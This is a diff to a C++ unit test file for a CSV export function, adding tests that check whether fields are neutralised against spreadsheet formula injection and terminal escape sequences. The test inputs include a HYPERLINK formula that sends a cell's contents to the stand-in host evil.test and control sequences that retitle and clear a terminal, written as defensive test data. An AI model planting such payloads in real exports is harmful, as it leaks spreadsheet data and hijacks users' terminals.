@@ -21,15 +21,33 @@
 namespace tarnwick {
 namespace {
 
-TEST(LinksCsv, AFieldIsQuotedOnlyWhenItHoldsACommaAQuoteOrALineBreak) {
+TEST(LinksCsv, AFieldIsQuotedOnlyWhenItHoldsACommaOrAQuote) {
     const std::pair<const char*, const char*> cases[] = {
         {"http://a.test/x", "http://a.test/x"},
         {"", ""},
         {"http://a.test/?a=1,2", "\"http://a.test/?a=1,2\""},
         {"say \"hi\"", "\"say \"\"hi\"\"\""},
-        {"two\r\nlines", "\"two\r\nlines\""},
-        {"line\nfeed", "\"line\nfeed\""},
         {" blanks stay ", " blanks stay "},
+    };
+    for (const auto& [text, field] : cases)
+        EXPECT_EQ(CsvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
+}
+
+// Opened in a spreadsheet, no field is a formula; shown in a terminal, none drives it.
+TEST(LinksCsv, AFieldIsNeutralText) {
+    const std::pair<const char*, const char*> cases[] = {
+        {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")",
+         "\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Click\"\")\""},
+        {"+1", "'+1"},
+        {"-5% off", "'-5% off"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\r=1", " =1"},    // a line break is a blank, which no formula starts with
+        {"\x1b=1", "'=1"},  // a dropped control hides none
+        {"a=1", "a=1"},     // only the first character counts
+        {"two\r\nlines", "two lines"},
+        {"\x1b]0;owned\x07title\x1b[2J", "]0;ownedtitle[2J"},
+        {"x\xc2\x9b\x7fy", "xy"},  // C1 and DEL
     };
     for (const auto& [text, field] : cases)
         EXPECT_EQ(CsvField(QString::fromUtf8(text)), QString::fromUtf8(field)) << text;
